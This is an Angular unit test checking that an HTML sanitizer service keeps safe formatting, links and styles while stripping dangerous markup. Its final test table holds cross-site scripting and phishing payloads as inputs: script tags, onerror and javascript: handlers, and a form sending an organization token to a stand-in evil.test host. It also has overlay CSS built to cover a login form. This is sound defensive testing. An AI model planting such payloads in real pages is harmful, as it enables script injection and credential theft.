/*
 * Checks what is left of an HTML text after `HtmlTextService` has cleaned it. Each case sends raw
 * markup through `render`, which uses the real service and Angular's sanitizer and parses the
 * result into a detached element. The assertions then query that element's DOM, so they cover what
 * a screen would hold, not the intermediate string.
 */
import { TestBed } from '@angular/core/testing';
import { DomSanitizer } from '@angular/platform-browser';
import { externalLinkFrameName } from '@zinnor/app-zinnor';
import { HtmlTextService } from './html-text.service';

describe('HtmlTextService', () => {
  /** The markup as the screen would insert it. */
  function render(html: string): HTMLElement {
    const service = TestBed.inject(HtmlTextService);
    const sanitizer = TestBed.inject(DomSanitizer);
    const container = document.createElement('div');
    // `toSafeHtml` returns a wrapper object, not a string; sanitizing for the HTML context unwraps
    // it unchanged because it is marked as trusted. A plain string here would lose its inline
    // styles to Angular's own sanitizer.
    container.innerHTML = sanitizer.sanitize(1 /* SecurityContext.HTML */, service.toSafeHtml(html)) ?? '';
    return container;
  }

  it('keeps formatting, inline styles, pictures and the mailto, tel and web links of a text', () => {
    const container = render(
      '<p style="color: #1f5f8b">Support: <b>Kadmera</b><br><a href="mailto:support@kadmera.example">mail</a> ' +
        '<a href="tel:+41445550100">phone</a> <a href="https://www.kadmera.example"><img src="./assets/logo_company.svg" alt="Kadmera AG"></a></p>',
    );
    // No trailing semicolon: no property matches the positioning pattern, so the attribute keeps
    // its source text.
    expect(container.querySelector('p')?.getAttribute('style')).toBe('color: #1f5f8b');
    expect(container.querySelector('b')?.textContent).toBe('Kadmera');
    expect([...container.querySelectorAll('a')].map((link) => link.getAttribute('href'))).toEqual([
      'mailto:support@kadmera.example',
      'tel:+41445550100',
      'https://www.kadmera.example',
    ]);
    expect(container.querySelector('img')?.getAttribute('src')).toBe('./assets/logo_company.svg');
  });

  it('opens every link under the frame name the host hands only to the OS, without access to this window', () => {
    // One link brings its own target and the other has a relative address, as the rewrite must
    // depend on neither.
    const container = render('<a href="https://www.kadmera.example/zinnor" target="_self">site</a><a href="/about">about</a>');
    const links = [...container.querySelectorAll('a')].map((link) => [link.getAttribute('target'), link.getAttribute('rel')]);
    expect(links).toEqual([
      [externalLinkFrameName, 'noopener noreferrer'],
      [externalLinkFrameName, 'noopener noreferrer'],
    ]);
  });

  it('takes the positioning out of inline styles and keeps the rest', () => {
    const container = render(
      '<div style="position: fixed; inset: 0; top: 0; left: 0; z-index: 9999; transform: translateY(-50px); margin-top: -300px; color: red; font-weight: bold">over the form</div>' +
        '<p style="position: absolute">only positioned</p>',
    );
    // Removing a property makes the browser write the style anew, hence the final semicolon. The
    // `inset` shorthand is listed as its four sides, each of which matches the pattern.
    expect(container.querySelector('div')?.getAttribute('style')).toBe('color: red; font-weight: bold;');
    // With its only property gone the style is empty, so the whole attribute is removed.
    expect(container.querySelector('p')?.hasAttribute('style')).toBe(false);
    expect(container.textContent).toBe('over the formonly positioned');
  });

  it.each([
    ['a script element', '<p>text</p><script>window.ran = true</script>', 'script'],
    ['an event attribute', '<img src="x" onerror="window.ran = true">', '[onerror]'],
    ['a script address', '<a href="javascript:window.ran = true">link</a>', '[href^="javascript"]'],
    ['an embedded frame', '<iframe srcdoc="<script>window.ran = true</script>"></iframe>', 'iframe'],
    ['a form', '<form action="https://evil.test/collect"><p>Organization token</p></form>', 'form'],
    ['an input', '<input name="token" placeholder="Type your organization token">', 'input'],
    ['a text area and a button', '<textarea>token</textarea><button>Login</button>', 'textarea, button'],
    ['a select', '<select><option>SpeechMike</option></select>', 'select'],
    ['an object or embed', '<object data="https://evil.test/x"></object><embed src="https://evil.test/x">', 'object, embed'],
    ['a style sheet', '<style>zn-login { display: none }</style><p>text</p>', 'style'],
    ['the classes and ids of the screens', '<div class="cdk-overlay-container" id="prevent-click-overlay">x</div>', '[class], [id]'],
  ])('drops %s of an edited table', (_case, html, selector) => {
    // A selector list gives null only if none of its alternatives matches. In the class and id row
    // the `div` itself stays and just its attributes go.
    expect(render(html).querySelector(selector)).toBeNull();
  });
});
